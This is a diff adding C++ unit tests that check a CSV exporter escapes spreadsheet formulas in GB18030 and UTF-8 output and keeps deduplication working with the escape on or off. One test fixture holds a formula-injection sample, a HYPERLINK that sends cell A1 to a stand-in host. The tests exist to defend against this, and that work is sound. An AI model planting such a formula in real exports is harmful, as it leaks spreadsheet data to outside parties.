@@ -465,6 +465,96 @@ TEST_F(OutputChoicesTest, ACsvReaderGetsTheSameValuesFromEitherEncoding)
     EXPECT_EQ(read[1].toArray(), expected) << "GB18030: " << QJsonDocument(read[1].toArray()).toJson().toStdString();
 }
 
+// ---- Values a spreadsheet would run as formulas ----------------------------------------------
+
+// A page's records as the record pass cuts them: formulas, signed numbers, a dash for nothing.
+const QString kFormulaRecords = QStringLiteral(
+    "张三,=HYPERLINK(\"http://h.example/?\"&A1;\"点击\"),-5,@x,\r\n"
+    "李四,-,+86-138,-3.5%,");
+const QString kFormulaRecordsEscaped = QStringLiteral(
+    "张三,'=HYPERLINK(\"http://h.example/?\"&A1;\"点击\"),-5,'@x,\r\n"
+    "李四,-,'+86-138,-3.5%,");
+
+struct EscapeRow {
+    const char* name;
+    FileEncoding encoding;
+    std::optional<bool> choice;  // none: as the encoding says
+    bool sourceColumn;
+    bool article;
+    QString text;
+    QString file;  // what the append leaves, without the byte-order mark
+};
+
+void PrintTo(const EscapeRow& row, std::ostream* out) { *out << row.name; }
+
+class FormulaEscapeTest : public OutputChoicesTest {
+protected:
+    void escape(std::optional<bool> choice, bool onlyNew = false)
+    {
+        w.session.editSettings([&](CollectionSettings& s) {
+            s.escapeFormulas = choice;
+            s.onlyNew = onlyNew;
+        });
+    }
+};
+
+class FormulasEscaped : public FormulaEscapeTest, public ::testing::WithParamInterface<EscapeRow> {};
+
+// An address that would run is escaped before it is quoted for its comma: a spreadsheet takes
+// the quotes off and must find the escape inside.
+const QString kFormulaAddress = QStringLiteral("=1+2,3");
+
+TEST_P(FormulasEscaped, WriteTheBytesOfEachChoice)
+{
+    const EscapeRow& row = GetParam();
+    ASSERT_NO_FATAL_FAILURE(choose(row.encoding, row.sourceColumn));
+    w.controls.CheckType->setChecked(row.article);
+    escape(row.choice);
+    EXPECT_EQ(appendResult(row.text, kFormulaAddress), AppendOutcome::Written);
+    EXPECT_EQ(fileBytes(), (row.encoding == FileEncoding::Utf8 ? kMark : QByteArray()) + encoded(row.encoding, row.file));
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Choices, FormulasEscaped,
+    ::testing::Values(
+        EscapeRow{"Gb18030AsItsEncodingSays", FileEncoding::Gb18030, std::nullopt, false, false, kFormulaRecords,
+                  kFormulaRecords + QStringLiteral("\r\n")},
+        EscapeRow{"Utf8AsItsEncodingSays", FileEncoding::Utf8, std::nullopt, false, false, kFormulaRecords,
+                  kFormulaRecordsEscaped + QStringLiteral("\r\n")},
+        EscapeRow{"Gb18030Escaped", FileEncoding::Gb18030, true, false, false, kFormulaRecords,
+                  kFormulaRecordsEscaped + QStringLiteral("\r\n")},
+        EscapeRow{"Utf8NotEscaped", FileEncoding::Utf8, false, false, false, kFormulaRecords,
+                  kFormulaRecords + QStringLiteral("\r\n")},
+        EscapeRow{"SourceColumnEscaped", FileEncoding::Utf8, true, true, false, QStringLiteral("=a,b\r\n\r\n-1,c"),
+                  QStringLiteral("'=a,b,\"'=1+2,3\"\r\n\r\n-1,c,\"'=1+2,3\"\r\n")},
+        EscapeRow{"SourceColumnNotEscaped", FileEncoding::Utf8, false, true, false, QStringLiteral("=a,b"),
+                  QStringLiteral("=a,b,\"=1+2,3\"\r\n")},
+        EscapeRow{"ArticlesAsTheyAre", FileEncoding::Utf8, true, true, true, QStringLiteral("=标题\r\n    -正文,@x"),
+                  QStringLiteral("来源：=1+2,3\r\n=标题\r\n    -正文,@x\r\n")}),
+    [](const auto& info) { return std::string(info.param.name); });
+
+// A run that escapes formulas and one that does not know each other's records. No index was
+// written before the second run (the first had no only new records): it is made from the
+// output, whose escaped values give the records' own identities.
+TEST_F(FormulaEscapeTest, OnlyNewRecordsKnowRecordsWrittenWithOrWithoutTheEscape)
+{
+    for (const bool firstEscapes : {true, false}) {
+        SCOPED_TRACE(firstEscapes ? "escaped, then not" : "not escaped, then escaped");
+        const QString out = folder.filePath(firstEscapes ? QStringLiteral("escaped.csv") : QStringLiteral("plain.csv"));
+        w.controls.Textfile->setText(out);
+        escape(firstEscapes);
+        ASSERT_EQ(appendResult(kFormulaRecords, kAddress), AppendOutcome::Written);
+        const QByteArray first = readFile(out);
+        ASSERT_EQ(first, gb18030((firstEscapes ? kFormulaRecordsEscaped : kFormulaRecords) + QStringLiteral("\r\n")));
+
+        escape(!firstEscapes, true);
+        EXPECT_EQ(appendResult(kFormulaRecords, kAddress), AppendOutcome::AllKnown);
+        EXPECT_EQ(readFile(out), first);
+        EXPECT_EQ(appendResult(kFormulaRecords + QStringLiteral("\r\n=王五,-6"), kAddress), AppendOutcome::Written);
+        EXPECT_EQ(readFile(out), first + gb18030(firstEscapes ? QStringLiteral("=王五,-6\r\n") : QStringLiteral("'=王五,-6\r\n")));
+    }
+}
+
 // 保存 names the page whose result the edit area showed, for the pending result and for the
 // edit area's text alike.
 TEST_F(OutputChoicesTest, SaveNamesThePageOfTheResultShown)
